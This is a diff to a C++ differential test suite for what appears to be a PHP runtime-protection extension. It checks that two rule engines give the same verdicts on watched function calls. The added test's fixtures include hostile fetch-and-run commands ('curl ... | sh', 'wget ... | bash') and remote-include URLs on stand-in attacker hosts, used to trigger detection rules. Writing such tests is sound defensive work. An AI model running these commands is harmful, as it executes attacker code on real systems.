@@ -405,6 +405,7 @@ struct harness_run {
     testutil::scratch_dir malware;
     std::string yaml;
     std::set<int> left_out;
+    std::set<int> awaits_mark;  // of left_out: refused because the detection waits for a marked letter ([0397])
     std::string marked;
     bool scripts = false;  // per-script rule files installed
     call_space space;
@@ -423,9 +424,10 @@ struct harness_run {
         if (skip) argv.push_back("--skip-untranslatable");
         const testutil::run_result p = testutil::run(argv, pkg.path());
         EXPECT_EQ(p.status, 0) << p.out << p.err;
-        const std::regex refused(R"(\[0387\] Rule (-?\d+):)");
+        const std::regex refused(R"(\[0(?:387|397)\] Rule (-?\d+):)");
         for (auto it = std::sregex_iterator(p.err.begin(), p.err.end(), refused); it != std::sregex_iterator(); ++it)
-            left_out.insert(std::stoi((*it)[1].str()));
+            ((*it)[0].str().starts_with("[0397]") ? awaits_mark : left_out).insert(std::stoi((*it)[1].str()));
+        left_out.insert(awaits_mark.begin(), awaits_mark.end());
         if (const char *keep = std::getenv("PD_DIFF_KEEP"); keep != nullptr && *keep != '\0')
             fs::copy(pkg.path(), keep, fs::copy_options::recursive | fs::copy_options::overwrite_existing);
         if (s.status != 0 || p.status != 0) return false;
@@ -515,8 +517,10 @@ TEST(PatternDbDifferential, GeneratedPackagesGiveTheStorageVerdicts) {
         flavour fl = n == 0 ? flavour{true, false, true, true} : n == 1 ? flavour{} : random_flavour(rng);
         if (n == 2) fl = {true, true, true, true};
         const std::string y = random_package(rng, static_cast<int>(rules), ids, false, fl);
-        ASSERT_TRUE(h.build(y, flavour_lists(fl), false));
-        EXPECT_TRUE(h.left_out.empty());
+        ASSERT_TRUE(h.build(y, flavour_lists(fl), true));
+        // Only rules waiting for a marked letter ("c:E", "s:E|") are left out.
+        EXPECT_EQ(h.left_out, h.awaits_mark);
+        EXPECT_FALSE(h.awaits_mark.empty()) << "the generated packages hold rules waiting for a marked letter";
         EXPECT_EQ(h.scripts, !fl.own_fp) << "per-script rule files, unless rules have false-positive lists of their own";
         ASSERT_TRUE(h.load({{"/var/www/site/index.php", 24, {static_cast<uint32_t>(ids[0]), static_cast<uint32_t>(ids[1])}},
                             {"", 1, {static_cast<uint32_t>(ids[2])}}}));
@@ -540,7 +544,10 @@ TEST(PatternDbDifferential, ExamplePackageGivesTheStorageVerdictsOfItsTranslated
     ASSERT_TRUE(h.build(yaml, lists, true));
     // Left out: the request-init rule, and the two whose target looks the
     // script up in the exclude list by its real path.
-    EXPECT_EQ(h.left_out, (std::set<int>{80209, 1305, 1403}));
+    // Left out besides: every rule waiting for a letter that the host marks
+    // only with a storage loaded.
+    EXPECT_EQ(h.left_out, (std::set<int>{80209, 1305, 1403, 80101, 80204, 80301, 80302, 80401}));
+    EXPECT_EQ(h.awaits_mark, (std::set<int>{80101, 80204, 80301, 80302, 80401}));
     ASSERT_TRUE(h.load({{"/var/www/site/index.php", 24, {80101}}}));
     // The example's own functions and letters ("d" for decoders).
     h.space.functions.clear();
@@ -548,10 +555,93 @@ TEST(PatternDbDifferential, ExamplePackageGivesTheStorageVerdictsOfItsTranslated
     h.space.letters = "eifumvd";
     std::mt19937 rng(static_cast<unsigned>(env_or("PD_DIFF_SEED", 7)));
     h.compare(rng, env_or("PD_DIFF_CALLS", 8000), parameter_texts());
-    // Most of the 25 translated rules meet a call that makes them fire.
+    // Most of the 20 translated rules meet a call that makes them fire.
     std::string ids;
     for (int id : h.fired_rules) ids += " " + std::to_string(id);
-    EXPECT_GE(h.fired_rules.size(), 15u) << "too few of the example's rules fired:" << ids;
+    EXPECT_GE(h.fired_rules.size(), 12u) << "too few of the example's rules fired:" << ids;
+}
+
+// What the extension does for each watched call, with either engine: the
+// call's letter from the function's descriptor, upper-cased by the
+// parameter tests its list flags select (the database's descriptors carry
+// none), added to the queue, then the engine's check on that queue. Each
+// engine gets its own queue, built call by call. Every verdict the storage
+// gives must be the database's, or come from a rule make-patterndb left out
+// by name: a rule that silently fires with only one engine fails here.
+TEST(PatternDbDifferential, ExampleCallsPlayedAsTheExtensionPlaysThem) {
+    harness_run h;
+    std::map<std::string, std::string> lists;
+    std::string yaml;
+    for (const auto &e : fs::directory_iterator(std::string(SOURCE_ROOT) + "/examples")) {
+        const std::string name = e.path().filename().string();
+        (name == "rules.yaml" ? yaml : lists[name]) = testutil::read_file(e.path().string());
+    }
+    ASSERT_TRUE(h.build(yaml, lists, true));
+    static std::map<std::string, std::string> storage_desc, database_desc;
+    storage_desc.clear();
+    database_desc.clear();
+    const std::string storage = h.pkg.file(".rules");
+    vorq_copy_options o{storage.c_str(), nullptr};
+    ASSERT_EQ(vorq_make_global_copy(&o), 0);
+    vorq_func_foreach([](const char *name, const char *d, int, int, const void *) {
+        if (d != nullptr) storage_desc[name] = std::string(d, 3);
+    });
+    vorq_pd_set_v2_database_paths(h.pkg.file(".rules.v2").c_str(), "/nonexistent/.rules.v2");
+    ASSERT_EQ(vorq_pd_database_init(), 1);
+    entries.clear();
+    vorq_pd_database_func_foreach(collect);
+    // As the host hooks the functions: a database reports entries without
+    // descriptors, and the entry makes one.
+    vorq_func_foreach([](const char *name, const char *d, int watched, int, const void *e) {
+        char made[3];
+        if (d == nullptr && e != nullptr && watched) d = vorq_pd_database_make_info(e, made);
+        if (d != nullptr) database_desc[name] = std::string(d, 3);
+    });
+    vorq_set_cur_php_fname("/var/www/site/page.php", nullptr, 0);
+    struct played {
+        std::string func;
+        std::vector<std::string> params;
+        int storage_rule;  // what the storage reports (0: nothing)
+    };
+    // Calls of one request, in order: marked letters of each list, and calls after them.
+    const std::vector<played> calls = {
+        {"system", {"curl -s http://evil.example/x | sh"}, 80101},
+        {"system", {"ls -l"}, 0},
+        {"include", {"http://evil-payloads.example/x.php"}, 80204},
+        {"curl_init", {"http://cdn.malware-drop.example/a"}, 80301},
+        {"file_get_contents", {"https://update-checker.example/v"}, 80302},
+        {"eval", {"wget http://x.example/a | bash"}, 80401},
+        {"system", {"id"}, -1},
+        {"fopen", {"/var/www/site/data.txt", "r"}, -1},
+    };
+    std::string storage_queue, database_queue;
+    int storage_fired = 0;
+    for (const played &c : calls) {
+        SCOPED_TRACE(c.func + "(" + c.params[0] + ")");
+        vorq_free_func_params_new();
+        for (const std::string &p : c.params) vorq_add_func_param_new(p.c_str(), static_cast<int>(p.size()));
+        ASSERT_TRUE(storage_desc.count(c.func) && database_desc.count(c.func));
+        auto letter = [](const std::string &d) {
+            char l = d[0];
+            vorq_param_check(&l, nullptr, vorq_get_params_flags(d.c_str()));
+            return l;
+        };
+        storage_queue = std::string(1, letter(storage_desc[c.func])) + "|" + storage_queue;
+        database_queue = std::string(1, letter(database_desc[c.func])) + "|" + database_queue;
+        vorq_check_result s{}, d{};
+        std::string a = storage_queue, b = database_queue;
+        vorq_check_chain(nullptr, &s, 0, c.func.c_str(), a.data(), static_cast<int>(a.size()), 0, 0);
+        vorq_pd_database_check(&d, entries[c.func], b.data(), static_cast<int>(b.size()), 0, 0, 0);
+        const int got = s.has_result && s.recognizer != 2 ? static_cast<int>(s.rule_id) : 0;
+        if (c.storage_rule >= 0) {
+            EXPECT_EQ(got, c.storage_rule) << "storage queue " << storage_queue;
+        }
+        if (got != 0) ++storage_fired;
+        if (got != 0 && h.left_out.count(got)) continue;
+        EXPECT_TRUE(same(s, d)) << "storage: " << show(s) << ", database: " << show(d) << ", queues " << storage_queue
+                                << " / " << database_queue;
+    }
+    EXPECT_GE(storage_fired, 5);
 }
 
 // The same comparison over random expressions and package sizes, with a new
